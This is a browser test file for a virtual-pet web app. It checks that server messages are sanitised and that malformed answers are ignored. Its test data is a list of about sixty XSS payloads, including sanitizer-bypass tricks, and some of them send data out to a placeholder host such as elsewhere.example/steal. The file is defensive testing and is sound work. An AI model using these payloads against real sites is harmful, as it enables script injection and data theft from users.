// Hostile answers from the message server, in the real browser: nothing in a message runs,
// navigates or leaks, and a broken answer shows and stores nothing.
import { readFileSync } from 'node:fs';
import type { BrowserContext, Page, Route } from 'playwright-core';
import { afterAll, describe, type ExpectStatic, expect, inject } from 'vitest';
import {
  afterTasks,
  test as app,
  messagesRead,
  nextFrame,
  type Open,
  type OpenAppOptions,
  type OpenedApp,
  openApp,
} from './browser';

const START = Date.UTC(2026, 5, 1, 12);
const [tovlin] = JSON.parse(readFileSync('data/default.json', 'utf8'));
const PET = JSON.stringify({
  ...tovlin,
  name: 'Mochi',
  specie: 'Tovlin',
  bornDate: new Date(START).toISOString(),
  stats: { love: 70, hungry: 50, energy: 80, hygiene: 65 },
  sleeping: false,
  isDead: false,
  age: 0,
});

/** What a message could do beyond the page, as the browser reports it. */
interface Seen {
  popups: string[];
  /** Every URL the top frame went to after the app's own. */
  navigations: string[];
  /** Requests for anything not served by the app's own server. */
  outside: string[];
}

interface Opened extends OpenedApp, Seen {
  /** Lets a redraw the app asked for be drawn: an animation frame, on the fake clock if any. */
  frame: () => Promise<void>;
}

/** Watches, from before the app's first script, what a message could do in and beyond the page. */
async function watch(page: Page, context: BrowserContext, seen: Seen) {
  const base = new URL(inject('baseURL'));
  await page.addInitScript(() => {
    // Violations of the page's policy, with where they were aimed: an element of the page, or the
    // document itself (a navigation to javascript:, or markup merely parsed off the page).
    const w = window as unknown as { __violations: string[] };
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      const el = e.target instanceof Element ? e.target : null;
      // A handler or style attribute is refused as soon as markup is parsed, even off the page;
      // it is the page's problem only if the element still carries one.
      const carries = [...(el?.attributes ?? [])].some(
        (a) => a.name.startsWith('on') || a.name === 'style',
      );
      const at = el ? `${el.localName}${carries ? ' carrying it' : ''}` : 'document';
      w.__violations.push(`${e.effectiveDirective} ${e.blockedURI} at ${at}`);
    });
  });
  context.on('page', (popup) => seen.popups.push(popup.url()));
  context.on('request', (request) => {
    const url = new URL(request.url());
    if (url.origin !== base.origin && url.protocol !== 'data:') seen.outside.push(request.url());
  });
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame() && seen.navigations.length < 20) {
      seen.navigations.push(frame.url());
    }
  });
}

/** How a page on a fake clock runs the redraw it asked for, and one on real time. */
const frameOf = (page: Page, clock: boolean) => () =>
  clock ? page.clock.runFor(20) : nextFrame(page);

/** The options that open the app with a pet and `answer`, watched into `seen`. */
const watched = (answer: unknown, seen: Seen, clock = false): OpenAppOptions => ({
  width: 400,
  message: answer,
  store: { myTovlin: PET },
  ...(clock ? { clock: START, pause: true } : {}),
  before: (page, context) => watch(page, context, seen),
});

/** The app with a pet, and `answer` for the message request; watches what a message could do. */
async function openWatched(open: Open, answer: unknown, { clock = false } = {}): Promise<Opened> {
  const seen: Seen = { popups: [], navigations: [], outside: [] };
  const opened = await open(watched(answer, seen, clock));
  if (clock) await opened.page.clock.runFor(100);
  return { ...opened, ...seen, frame: frameOf(opened.page, clock) };
}

/** The page's own uncaught errors (the console also logs refused markup and failed requests). */
const pageErrors = (o: OpenedApp) => o.errors.filter((e) => e.startsWith('pageerror: '));

const json = (body: unknown) => (route: Route) =>
  route.fulfill({ contentType: 'application/json', body: JSON.stringify(body) });
const message = (en: string) => json({ id: 9, content: JSON.stringify({ en }) });
const box = (page: Page) => page.getByRole('dialog', { name: 'Mensaje' });
const stored = (page: Page, key: string) => page.evaluate((k) => localStorage.getItem(k), key);
const meter = (page: Page, name: string) =>
  page.getByRole('meter', { name }).getAttribute('aria-valuenow').then(Number);

/** Still the game screen, on its own route, with its document's own functions. */
async function expectGameScreen(page: Page) {
  expect(new URL(page.url()).hash).toBe('#/');
  await page.getByRole('heading', { name: 'Tovlin' }).waitFor({ timeout: 2000 });
  expect(await page.getByRole('button', { name: 'Feed' }).count()).toBe(1);
  expect(
    await page.evaluate(
      () =>
        typeof document.getElementById === 'function' &&
        document.getElementById('app') === document.querySelector('body > #app'),
    ),
  ).toBe(true);
}

// What every attack tries when it gets to run: set a flag, pop a dialog, take the page elsewhere.
const RUN = "window.__pwned=1;alert(1);top.location='https://elsewhere.example/#pwned'";
const RUN_ATTR = RUN.replaceAll("'", '&#39;');
const RUN_URL = encodeURIComponent(RUN);
const SCRIPT_PAGE = `<script>parent.__pwned=1;top.__pwned=1</script>`;

/** Attacks by kind; many from the sanitizer's own list of known bypasses. */
const ATTACKS: [kind: string, markup: string][] = [
  ['script element', `<script>${RUN}</script>`],
  ['script element', `<script src="data:text/javascript,${RUN_URL}"></script>`],
  ['script element', `<SCRIPT SRC=//elsewhere.example/x.js></SCRIPT>`],
  ['script element', `<scr<script>ipt>${RUN}</scr</script>ipt>`],
  ['event attribute', `<img src=x onerror="${RUN_ATTR}">`],
  ['event attribute', `<svg onload="${RUN_ATTR}"></svg>`],
  ['event attribute', `<details open ontoggle="${RUN_ATTR}"><summary>x</summary></details>`],
  ['event attribute', `<div tabindex=0 autofocus onfocus="${RUN_ATTR}">focus</div>`],
  ['event attribute', `<video><source onerror="${RUN_ATTR}"></video>`],
  ['event attribute', `<body onload="${RUN_ATTR}"><b>body</b>`],
  ['event attribute', `<a onclick="${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<a href="javascript:${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<a href="  JaVaScRiPt:${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<a href="java&#x09;script:${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<a href="&#106;avascript:${RUN_ATTR}">click</a>`],
  ['javascript: URL', `<img srcset="javascript:${RUN_ATTR} 1x">`],
  ['javascript: URL', `<video poster="javascript:${RUN_ATTR}"></video>`],
  ['data: URL', `<a href="data:text/html,${encodeURIComponent(SCRIPT_PAGE)}">click</a>`],
  ['data: URL', `<object data="data:text/html,${encodeURIComponent(SCRIPT_PAGE)}"></object>`],
  ['data: URL', `<embed src="data:image/svg+xml,${encodeURIComponent(`<svg onload="${RUN}"/>`)}">`],
  ['data: URL', `<img src="data:image/svg+xml,${encodeURIComponent(`<svg onload="${RUN}"/>`)}">`],
  ['SVG', `<svg><script>${RUN}</script></svg>`],
  ['SVG', `<svg><a xlink:href="javascript:${RUN_ATTR}"><text y="20">click</text></a></svg>`],
  ['SVG', `<svg><animate onbegin="${RUN_ATTR}" attributeName="x" dur="1s"/></svg>`],
  ['SVG', `<svg><set attributeName="onmouseover" to="${RUN_ATTR}"/></svg>`],
  [
    'SVG',
    `<svg><a><animate attributeName="href" values="javascript:${RUN_ATTR}"/><text y="20">click</text></a></svg>`,
  ],
  ['SVG', `<svg><foreignObject><iframe srcdoc="${SCRIPT_PAGE}"></iframe></foreignObject></svg>`],
  ['SVG', `<svg><use href="data:image/svg+xml,%3Csvg id='x' onload='${RUN_URL}'/%3E#x"/></svg>`],
  ['MathML', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN_ATTR}">`],
  [
    'MathML',
    `<math><maction actiontype="statusline" xlink:href="javascript:${RUN_ATTR}">x</maction></math>`,
  ],
  [
    'MathML',
    `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${RUN_ATTR} src>">`,
  ],
  [
    'MathML',
    `<math><mi xlink:href="data:text/html,${encodeURIComponent(SCRIPT_PAGE)}">x</mi></math>`,
  ],
  ['iframe', `<iframe srcdoc="${SCRIPT_PAGE}"></iframe>`],
  ['iframe', `<iframe src="javascript:${RUN_ATTR}"></iframe>`],
  ['iframe', `<iframe src="./#/editor"></iframe>`],
  [
    'form',
    `<form action="https://elsewhere.example/steal"><input name=x value=1><button>Send</button></form>`,
  ],
  ['form', `<form action="javascript:${RUN_ATTR}"><button>Send</button></form>`],
  ['form', `<button form="x" formaction="javascript:${RUN_ATTR}">Send</button>`],
  ['meta http-equiv', `<meta http-equiv="refresh" content="0;url=javascript:${RUN_ATTR}">`],
  ['meta http-equiv', `<meta http-equiv="refresh" content="0;url=https://elsewhere.example/">`],
  [
    'meta http-equiv',
    `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'">`,
  ],
  ['style', `<style>body{display:none}</style>`],
  ['style', `<style>@import 'https://elsewhere.example/x.css';</style>`],
  [
    'style',
    `<div style="position:fixed;inset:0;background:url(https://elsewhere.example/leak)">x</div>`,
  ],
  ['base and link', `<base href="https://elsewhere.example/">`],
  ['base and link', `<link rel="stylesheet" href="https://elsewhere.example/x.css">`],
  [
    'object and embed',
    `<object data="javascript:${RUN_ATTR}"></object><embed src="javascript:${RUN_ATTR}">`,
  ],
  ['broken nesting', `<noscript><p title="</noscript><img src=x onerror=${RUN_ATTR}>">`],
  ['broken nesting', `<svg></p><style><a id="</style><img src=1 onerror=${RUN_ATTR}>">`],
  ['broken nesting', `<svg><style>&lt;img src=x onerror=${RUN_ATTR}&gt;</style></svg>`],
  ['broken nesting', `<xmp><img src=x onerror="${RUN_ATTR}"></xmp>`],
  ['broken nesting', `<textarea><img src=x onerror="${RUN_ATTR}"></textarea>`],
  ['broken nesting', `<title><img src=x onerror="${RUN_ATTR}"></title>`],
  ['broken nesting', `<template><img src=x onerror="${RUN_ATTR}"></template>`],
  ['broken nesting', `<table><td><svg><foreignObject><img src=x onerror="${RUN_ATTR}">`],
  [
    'broken nesting',
    `<a href="https://example.org/"><a href="javascript:${RUN_ATTR}">click</a></a>`,
  ],
  ['broken nesting', `<img src="x" alt="<img src=x onerror=${RUN_ATTR}>`],
  [
    'DOM clobbering',
    `<img name="getElementById"><form id="app"></form><a id="location" href="https://elsewhere.example/">x</a>`,
  ],
];

/** Tags and URL attributes that may never come out of the sanitizer. */
const ACTIVE_TAGS =
  'script, iframe, frame, object, embed, form, input, button, textarea, select, meta, link, style, base, noscript, foreignObject, animate, set, use';
const URL_ATTRIBUTES = [
  'href',
  'xlink:href',
  'src',
  'srcset',
  'action',
  'formaction',
  'poster',
  'data',
  'background',
];

/** What the message box holds: no active elements, no handlers, only web, mail or image links. */
function sanitizedProblems(page: Page) {
  return page.evaluate(
    ({ tags, urlAttributes }) => {
      const body = document.querySelector('.message-body');
      if (!body) return ['no message body'];
      const problems: string[] = [];
      // Template contents are inert, but are looked at too.
      const all = (root: ParentNode): Element[] =>
        [...root.querySelectorAll('*')].flatMap((el) =>
          el instanceof HTMLTemplateElement ? [el, ...all(el.content)] : [el],
        );
      const elements = all(body);
      for (const el of elements) if (el.matches(tags)) problems.push(`<${el.localName}>`);
      for (const el of elements) {
        for (const attr of el.attributes) {
          const name = attr.name.toLowerCase();
          if (name.startsWith('on') || name === 'style' || name === 'id' || name === 'name') {
            problems.push(`${el.localName} ${name}`);
          }
          if (!urlAttributes.includes(name)) continue;
          // As a browser reads a URL: spaces and control characters do not count.
          const value = [...attr.value].filter((ch) => ch.charCodeAt(0) > 32).join('');
          const image = el.localName === 'img' && name === 'src' && /^data:image\//i.test(value);
          if (!image && !/^(https?:|mailto:)/i.test(value)) problems.push(`${name}=${attr.value}`);
        }
      }
      return problems;
    },
    { tags: ACTIVE_TAGS, urlAttributes: URL_ATTRIBUTES },
  );
}

/** Clicks and focuses everything in the message box except links out of the app. */
const poke = (page: Page) =>
  page.evaluate(() => {
    for (const el of document.querySelectorAll<HTMLElement>('.message-body *')) {
      if (el instanceof HTMLAnchorElement && /^https?:/i.test(el.href)) continue;
      el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
      el.focus?.();
      el.click?.();
    }
  });

/** Loads in the message box still under way: an image or media element yet to load or fail. */
const pendingLoads = (page: Page) =>
  page.evaluate(
    () =>
      [...document.querySelectorAll('.message-body img, .message-body video, .message-body audio')]
        .map((el) =>
          el instanceof HTMLImageElement
            ? !el.complete
            : el instanceof HTMLMediaElement &&
              (el.networkState === HTMLMediaElement.NETWORK_LOADING ||
                (el.networkState === HTMLMediaElement.NETWORK_EMPTY &&
                  el.querySelector('source') !== null)),
        )
        .filter(Boolean).length,
  );

const SENTINEL = 'https://after-the-markup.invalid/';

/**
 * Waits until whatever the markup on show could set going has had its turn: what it loads has
 * loaded or failed (an error handler would have run), a policy report raised now has landed (so
 * every report raised before it has), and the page has run its queued tasks and drawn a frame.
 */
async function settle(page: Page) {
  await expect.poll(() => pendingLoads(page)).toBe(0);
  await page.evaluate(
    (url) =>
      new Promise<void>((done) => {
        const landed = (e: SecurityPolicyViolationEvent) => {
          if (!e.blockedURI.startsWith(url)) return;
          document.removeEventListener('securitypolicyviolation', landed);
          done();
        };
        document.addEventListener('securitypolicyviolation', landed);
        fetch(url).catch(() => {}); // refused by connect-src, and reported
      }),
    SENTINEL,
  );
  await afterTasks(page);
}

/**
 * One loaded game screen for every markup attack. Each is shown through the app's own message
 * path: the message request is answered with it under a new id, and a visit to an unknown route
 * rebuilds the game screen, which asks for the message again and shows it as it would any other.
 */
const test = app.extend('messagePage', { scope: 'file' }, async ({ browser }, { onCleanup }) => {
  const seen: Seen = { popups: [], navigations: [], outside: [] };
  let answer: unknown = {};
  const opened = await openApp(
    browser,
    watched((route: Route) => json(answer)(route), seen),
  );
  onCleanup(() => opened.context.close());
  const { page } = opened;
  const home = new URL('#/', inject('baseURL')).href;
  let shown = 0;
  return {
    ...opened,
    ...seen,
    /** The URLs the top frame goes to as `show` rebuilds the screen. */
    ownNavigations: [home, new URL('#/x', home).href],
    /** Shows `en` in the message box, with every record of what the page did before cleared. */
    async show(en: string) {
      if (page.url() !== home) await page.goto(home); // a test before this one broke out
      for (const list of [opened.errors, opened.dialogs, ...Object.values(seen)]) list.length = 0;
      await page.evaluate(() => {
        const w = window as unknown as { __violations: string[]; __pwned?: number };
        w.__violations = [];
        delete w.__pwned;
      });
      const id = `attack-${++shown}`;
      answer = { id, content: JSON.stringify({ en }) };
      await page.evaluate(() => {
        location.hash = '#/x';
      });
      await expect.poll(() => stored(page, 'lastMessageId')).toBe(id);
    },
  };
});

const HTML_ERROR = `<!doctype html><title>500</title><h1>Internal Server Error</h1><script>window.__pwned=1</script>`;

const BROKEN_ANSWERS: [string, (route: Route) => unknown, string | null][] = [
  ['plain text', (r) => r.fulfill({ contentType: 'text/plain', body: 'hello' }), null],
  [
    'an HTML error page',
    (r) => r.fulfill({ status: 500, contentType: 'text/html', body: HTML_ERROR }),
    null,
  ],
  ['an HTML page with 200', (r) => r.fulfill({ contentType: 'text/html', body: HTML_ERROR }), null],
  [
    'a message with 404',
    (r) =>
      r.fulfill({
        status: 404,
        contentType: 'application/json',
        body: '{"id":9,"content":"{\\"en\\":\\"x\\"}"}',
      }),
    null,
  ],
  ['a 503', (r) => r.fulfill({ status: 503, headers: { 'retry-after': '60' }, body: '' }), null],
  ['an empty body', (r) => r.fulfill({ contentType: 'application/json', body: '' }), null],
  [
    'a cut-off body',
    (r) => r.fulfill({ contentType: 'application/json', body: '{"id": 9, "content": "{\\"en' }),
    null,
  ],
  ['JSON text', json('News!'), null],
  ['JSON null', json(null), null],
  ['a list', json([{ id: 9, content: '{"en":"x"}' }]), null],
  ['an object id', json({ id: { n: 9 }, content: '{"en":"x"}' }), null],
  ['a list id', json({ id: [9], content: '{"en":"x"}' }), null],
  ['a boolean id', json({ id: true, content: '{"en":"x"}' }), null],
  ['a null id', json({ id: null, content: '{"en":"x"}' }), null],
  [
    'an infinite id',
    (r) =>
      r.fulfill({
        contentType: 'application/json',
        body: '{"id":1e999,"content":"{\\"en\\":\\"x\\"}"}',
      }),
    null,
  ],
  ['no id', json({ content: '{"en":"x"}' }), null],
  ['content as an object', json({ id: 9, content: { en: 'x' } }), '9'],
  ['content as a number', json({ id: 9, content: 42 }), '9'],
  ['content that is not JSON', json({ id: 9, content: '<b>x</b>' }), '9'],
  ['content that is a list', json({ id: 9, content: '["x"]' }), '9'],
  ['a message that is a number', json({ id: 9, content: '{"en":5}' }), '9'],
  ['a message that is an object', json({ id: 9, content: '{"en":{"b":"x"}}' }), '9'],
  ['an empty message', json({ id: 'spring', content: '{"en":""}' }), 'spring'],
];

const kinds = new Set<string>();
afterAll(() => {
  // The figures README quotes.
  console.log(
    `hostile answers: ${ATTACKS.length} attacks of ${kinds.size} kinds, ${BROKEN_ANSWERS.length} broken answers`,
  );
});

describe('a message with markup attacks', () => {
  test.for(ATTACKS)('%s: %s', async ([kind, markup], { messagePage: o }) => {
    kinds.add(kind);
    await o.show(`<b>News</b> ${markup} <i>end</i>`);
    await expect.poll(() => box(o.page).innerText()).toContain('News');
    await poke(o.page);
    await settle(o.page);
    expect(await sanitizedProblems(o.page)).toEqual([]);
    for (const frame of o.page.frames()) {
      const flag = await frame
        .evaluate(() => (window as unknown as { __pwned?: number }).__pwned ?? null)
        .catch(() => null);
      expect(flag, frame.url()).toBeNull();
    }
    const violations = await o.page.evaluate(
      () => (window as unknown as { __violations: string[] }).__violations,
    );
    // Nothing in the page tried to run script (a script element, a javascript: URL, a handler
    // left on an element) or to take a style. What the sanitizer only parsed, in its own inert
    // copy, is refused by the policy too: that report names no live handler, and does not count.
    const tried = violations.filter(
      (v) => /^script-src(-elem)? /.test(v) || v.endsWith(' carrying it'),
    );
    expect(tried).toEqual([]);
    expect(o.dialogs).toEqual([]);
    expect(o.popups).toEqual([]);
    expect(o.navigations.filter((url) => !o.ownNavigations.includes(url))).toEqual([]);
    expect(o.outside).toEqual([]);
    await expectGameScreen(o.page);
    expect(pageErrors(o)).toEqual([]);
  });

  test('harmless formatting and web links still show', async ({ messagePage: o }) => {
    await o.show(
      '<p><b>Bold</b> <i>it</i> <a href="https://example.org/news">news</a></p><ul><li>one</li></ul>',
    );
    await expect.poll(() => box(o.page).innerText()).toContain('Bold it news');
    const link = box(o.page).getByRole('link', { name: 'news' });
    expect(await link.getAttribute('href')).toBe('https://example.org/news');
    expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
    expect(await box(o.page).locator('li').count()).toBe(1);
  });
});

/** Once the answer has been read and handled and its redraw drawn, checks nothing came of it. */
async function expectNothingShown(expect: ExpectStatic, o: Opened, id: string | null) {
  await expect.poll(() => messagesRead(o.page)).toBe(1);
  await o.frame();
  await o.page.getByRole('button', { name: 'Feed' }).waitFor();
  expect(await box(o.page).count()).toBe(0);
  expect(await stored(o.page, 'lastMessageId')).toBe(id);
  expect(await stored(o.page, 'myTovlinBackup')).toBeNull();
  await expectGameScreen(o.page);
}

describe.concurrent('a broken answer shows nothing and stores nothing but a usable id', () => {
  test.for(BROKEN_ANSWERS)('%s', async ([, answer, id], { open, expect }) => {
    const o = await openWatched(open, answer);
    await expectNothingShown(expect, o, id);
    expect(
      await o.page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned),
    ).toBeUndefined();
    expect(pageErrors(o)).toEqual([]);
  });

  test.for<[string, string]>([
    ['not JSON at all', 'x'.repeat(5 * 1024 * 1024)],
    ['JSON that never closes', `{"id": 9, "content": "${'x'.repeat(5 * 1024 * 1024)}`],
  ])('5 MB of %s, while the pet is fed', async ([, body], { open, expect }) => {
    const o = await openWatched(open, (r: Route) =>
      r.fulfill({ contentType: 'application/json', body }),
    );
    await o.page.getByRole('button', { name: 'Feed' }).click();
    await expect.poll(() => meter(o.page, 'Fullness')).toBeGreaterThan(64);
    await expectNothingShown(expect, o, null);
    expect(pageErrors(o)).toEqual([]);
  });

  test.for<[string, string]>([
    ['5 MB of tags', '<b>x</b>'.repeat(650_000)],
    ['100,000 nested elements', '<div>'.repeat(100_000)],
  ])(
    'a message of %s is not shown, and the pet can be fed at once',
    async ([, en], { open, expect }) => {
      const o = await openWatched(open, message(en));
      await expect.poll(() => stored(o.page, 'lastMessageId')).toBe('9');
      await o.page.getByRole('button', { name: 'Feed' }).click({ timeout: 2000 });
      await expect.poll(() => meter(o.page, 'Fullness'), { timeout: 2000 }).toBeGreaterThan(64);
      await expectNothingShown(expect, o, '9');
    },
  );

  test('an answer that never comes: given up after 10 s, the pet ticking all along', async ({
    open,
    expect,
  }) => {
    let asked = 0;
    const o = await openWatched(
      open,
      () => {
        asked++; // never fulfilled
      },
      { clock: true },
    );
    const failed = new Promise<string>((done) =>
      o.page.on('requestfailed', (r) => {
        if (r.url().includes('/api/messages.php')) done(r.failure()?.errorText ?? '');
      }),
    );
    await o.page.getByRole('button', { name: 'Feed' }).waitFor();
    await expect.poll(() => asked).toBe(1);
    const before = await meter(o.page, 'Fullness');
    let gaveUp = false;
    failed.then(() => {
      gaveUp = true;
    });
    await o.page.clock.runFor(9_800);
    expect(gaveUp).toBe(false);
    await o.page.clock.runFor(400);
    expect(await failed).toContain('ABORTED');
    await o.page.clock.runFor(100);
    await expectNothingShown(expect, o, null);
    // Ten ticks ran meanwhile.
    expect(before - (await meter(o.page, 'Fullness'))).toBeCloseTo(0.3, 2);
    expect(pageErrors(o)).toEqual([]);
  });
});
